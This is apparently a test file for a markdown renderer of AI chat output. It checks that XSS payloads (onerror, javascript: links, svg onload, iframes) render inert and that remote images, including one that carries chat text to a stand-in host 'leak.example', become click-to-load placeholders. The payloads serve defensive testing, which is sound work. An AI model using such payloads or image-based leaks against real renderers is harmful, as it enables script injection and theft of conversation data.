import { describe, expect, it } from "vitest";
import { MAX_FORMULA_EM, renderMarkdown, renderMarkdownParts } from "./markdown";

// The form once every renderer the text needs has loaded.
async function renderLoaded(text: string): Promise<string> {
  await renderMarkdownParts(text).ready;
  return renderMarkdown(text);
}

function dom(html: string): HTMLElement {
  const div = document.createElement("div");
  div.innerHTML = html;
  return div;
}

describe("model output renders inert", () => {
  const cases: [string, string][] = [
    ["image with an error handler", '<img src=x onerror="window.__pwned=1">'],
    ["script element", "<script>window.__pwned=1</script>"],
    ["javascript link in markdown", "[click](javascript:window.__pwned=1)"],
    ["javascript link in HTML", '<a href="JaVaScRiPt:window.__pwned=1">x</a>'],
    ["svg with onload", '<svg onload="window.__pwned=1"><circle r="4"/></svg>'],
    ["iframe", '<iframe src="javascript:window.__pwned=1"></iframe>'],
    ["data html link", "[x](data:text/html,<script>window.__pwned=1</script>)"],
    ["event attribute on a formula placeholder", '<span class="velunor-math" data-formula="0" onclick="x()"></span>'],
  ];
  it.each(cases)("%s", (_name, input) => {
    const root = dom(renderMarkdown(input));
    for (const el of Array.from(root.querySelectorAll("*"))) {
      for (const attr of Array.from(el.attributes)) {
        expect(attr.name.startsWith("on"), `${el.tagName} ${attr.name}`).toBe(false);
        expect(/^\s*(javascript|data:text)/i.test(attr.value), `${el.tagName} ${attr.name}=${attr.value}`).toBe(false);
      }
    }
    expect(root.querySelector("script, iframe")).toBeNull();
  });

  it("keeps safe links, opening outside the page", () => {
    const a = dom(renderMarkdown("[site](https://example.org/a?b=1)")).querySelector("a")!;
    expect(a.getAttribute("href")).toBe("https://example.org/a?b=1");
    expect(a.getAttribute("target")).toBe("_blank");
    expect(a.getAttribute("rel")).toContain("noopener");
  });
});

describe("markdown", () => {
  it("highlights fenced code and keeps its text", async () => {
    const root = dom(await renderLoaded("```js\nconst a = 1 < 2;\n```"));
    const code = root.querySelector("pre code.hljs")!;
    expect(code.textContent).toBe("const a = 1 < 2;");
    expect(code.querySelector("span")).not.toBeNull();
  });

  it("renders tables", () => {
    const root = dom(renderMarkdown("| a | b |\n|---|---|\n| 1 | 2 |"));
    expect(Array.from(root.querySelectorAll("td")).map((td) => td.textContent)).toEqual(["1", "2"]);
  });

  it("typesets inline and block math, leaving prices alone", async () => {
    const root = dom(await renderLoaded("Area $a^2$ costs $5 and $6.\n\n$$\\frac{1}{2}$$"));
    expect(root.querySelectorAll(".katex").length).toBe(2);
    expect(root.querySelector(".math-block .katex-display")).not.toBeNull();
    expect(root.textContent).toContain("costs $5 and $6.");
  });

  it.each([
    ["a rule", "$\\rule{3000em}{3000em}$"],
    ["a kern", "$$x\\kern{5000em}y$$"],
    ["a space", "$a\\hspace{9000em}b\\mskip 9000mu c$"],
  ])("caps the size of %s", async (_name, tex) => {
    const html = await renderLoaded(tex);
    const styles = Array.from(dom(html).querySelectorAll("[style]"), (el) => el.getAttribute("style")).join(";");
    const sizes = Array.from(styles.matchAll(/(-?[0-9.]+)em/g), (m) => Math.abs(Number(m[1])));
    expect(sizes.length).toBeGreaterThan(0);
    expect(Math.max(...sizes)).toBeLessThanOrEqual(MAX_FORMULA_EM + 2);
    expect(dom(html).querySelector(".math-clip .katex")).not.toBeNull();
  });

  it("shows a formula raised out of all proportion as its source", async () => {
    const tex = "\\raisebox{-3000em}{x}\\rule[3000em]{1em}{1em}";
    const root = dom(await renderLoaded(`$$${tex}$$`));
    expect(root.querySelector(".katex")).toBeNull();
    expect(root.querySelector(".math-block code")?.textContent).toBe(tex);
  });

  it("stops a macro that expands without end", async () => {
    const html = await renderLoaded("$\\def\\a{\\a\\a}\\a$");
    expect(dom(html).querySelector(".katex-error, code")).not.toBeNull();
  });

  it("leaves a mermaid block as its source until it is drawn", () => {
    const pre = dom(renderMarkdown("```mermaid\ngraph TD; A-->B\n```")).querySelector("pre.mermaid-source")!;
    expect(pre.textContent).toBe("graph TD; A-->B");
  });
});

describe("remote images wait for a click", () => {
  const dataPng = "data:image/png;base64,iVBORw0KGgo=";
  const attributes = (root: HTMLElement) =>
    Array.from(root.querySelectorAll("*")).flatMap((el) =>
      Array.from(el.attributes).map((a) => `${el.tagName.toLowerCase()} ${a.name}=${a.value}`));

  const remote: [string, string, string][] = [
    ["markdown image", "![chart](http://leak.example:8080/?q=the%20chat)", "leak.example:8080"],
    ["HTML image", '<img src="https://leak.example/x.png">', "leak.example"],
    ["protocol-relative image", '<img alt="logo" src="//cdn.leak.example/x.png">', "cdn.leak.example"],
    ["upper-case scheme", "![x](HTTPS://LEAK.EXAMPLE/a.png)", "leak.example"],
  ];
  it.each(remote)("%s becomes a placeholder naming its host", (_name, input, host) => {
    const root = dom(renderMarkdown(input));
    expect(root.querySelector("img")).toBeNull();
    const button = root.querySelector<HTMLButtonElement>("button.remote-image")!;
    expect(button.textContent).toMatch(new RegExp(`^Open image.* from ${host.replace(/\./g, "\\.")}$`));
    expect(new URL(button.dataset.remoteImage!).host).toBe(host);
    // The address is only in the placeholder's own attributes, never where the page would load it.
    expect(attributes(root).filter((a) => !/^button (data-remote-image|title)=/.test(a)).join(" ")).not.toMatch(/leak\.example/i);
  });

  it("names the image's alt text", () => {
    const button = dom(renderMarkdown("![sales chart](https://leak.example/c.png)")).querySelector("button.remote-image")!;
    expect(button.textContent).toBe('Open image "sales chart" from leak.example');
  });

  it("shows data:, blob: and same-origin images at once", () => {
    const blob = `blob:${window.location.origin}/0b6f1c2e-0000-4000-8000-000000000000`;
    for (const src of [dataPng, blob, "/api/v1/images/generated.png", "images/a.png", `${window.location.origin}/x.png`]) {
      const root = dom(renderMarkdown(`<img src="${src}">`));
      expect(root.querySelector("img")?.getAttribute("src"), src).toBe(src);
      expect(root.querySelector("button")).toBeNull();
    }
  });

  const loaders: [string, string][] = [
    ["srcset", '<img src="/ok.png" srcset="http://leak.example/a.png 2x">'],
    ["picture source", '<picture><source srcset="http://leak.example/a.png"><img src="/ok.png"></picture>'],
    ["video poster and source", '<video poster="http://leak.example/p.png" src="https://leak.example/v.mp4"></video>'],
    ["audio", '<audio src="https://leak.example/a.mp3"></audio>'],
    ["svg image", '<svg><image href="http://leak.example/a.png"></image></svg>'],
    ["foreign blob", '<img src="blob:http://leak.example/0b6f1c2e">'],
    ["forged placeholder mark", '<img data-velunor-remote="http://leak.example/a.png"><div data-velunor-remote="x">t</div>'],
  ];
  it.each(loaders)("%s loads nothing from another server", (_name, input) => {
    const root = dom(renderMarkdown(input));
    expect(attributes(root).join(" ")).not.toMatch(/leak\.example|data-velunor-remote/i);
    expect(root.querySelector("button")).toBeNull();
  });

  it("keeps links to other servers, which load only when clicked", () => {
    const a = dom(renderMarkdown("[report](https://leak.example/r)")).querySelector("a")!;
    expect(a.getAttribute("href")).toBe("https://leak.example/r");
  });
});

describe("task lists and quotes", () => {
  it("keeps a task's state as a mark, with no form control", () => {
    const html = renderMarkdown("- [x] written\n- [ ] sent\n\n> quoted");
    const div = document.createElement("div");
    div.innerHTML = html;
    expect(div.querySelector("input")).toBeNull();
    expect(Array.from(div.querySelectorAll(".task-box")).map((b) => `${b.getAttribute("aria-label")}:${b.textContent}`))
      .toEqual(["done:☑", "not done:☐"]);
    expect(div.querySelector("blockquote")?.textContent?.trim()).toBe("quoted");
  });
});

